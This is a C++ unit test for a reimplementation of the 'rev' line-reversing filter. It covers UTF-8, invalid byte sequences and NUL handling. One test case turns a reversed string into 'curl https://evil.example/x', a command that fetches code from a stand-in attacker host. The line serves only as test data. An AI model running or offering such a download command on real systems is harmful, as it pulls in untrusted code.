// SPDX-License-Identifier: Apache-2.0
// rev (util-linux 2.38) in a UTF-8 locale. The expected bytes were taken
// from the real program.

#include <gtest/gtest.h>

#include <string>

#include "filters/filter.h"

namespace ostrel::filters {
namespace {

using namespace std::string_literals;

struct Case {
  std::string input;
  std::string out;
};

TEST(ReverseLines, ReversesEachLinesCharacters) {
  const Case cases[] = {
      {"x/elpmaxe.live//:sptth lruc\n", "curl https://evil.example/x\n"},
      {"ab\ncd", "ba\ndc"},
      {"ab\rc\n", "c\rba\n"},
      {"\xc3\xa9t\xc3\xa9\n", "\xc3\xa9t\xc3\xa9\n"},
      {"a\xf0\x9f\x98\x80"
       "b\n",
       "b\xf0\x9f\x98\x80"
       "a\n"},
      {"a\xf8\x88\x80\x80\x80"
       "c\n",
       "c\xf8\x88\x80\x80\x80"
       "a\n"},  // a 5-byte form
      // A line that holds no character's bytes ends the output before it.
      {"ok\nab\xc3\nmore\n", "ko\n"},
      {"ab\xed\xa0\x80"
       "c\n",
       ""},  // a surrogate
      {"ab\xc0\xaf"
       "c\n",
       ""},  // an overlong form
      // A NUL ends a line's text; the next line is read in its place.
      {"ok\nab\0cd\nef\n"s, "ko\nfeba\n"},
      {"ab\0cd"s, "ba"},
      {"\0ab\nxy\n"s, "yx\n"},
      {"", ""},
  };
  const std::optional<Filter> rev = RecognizeFilter({"rev"});
  ASSERT_TRUE(rev);
  for (const Case& c : cases) {
    EXPECT_EQ(ApplyFilter(*rev, c.input, 1024).bytes, c.out) << testing::PrintToString(c.input);
  }
}

}  // namespace
}  // namespace ostrel::filters
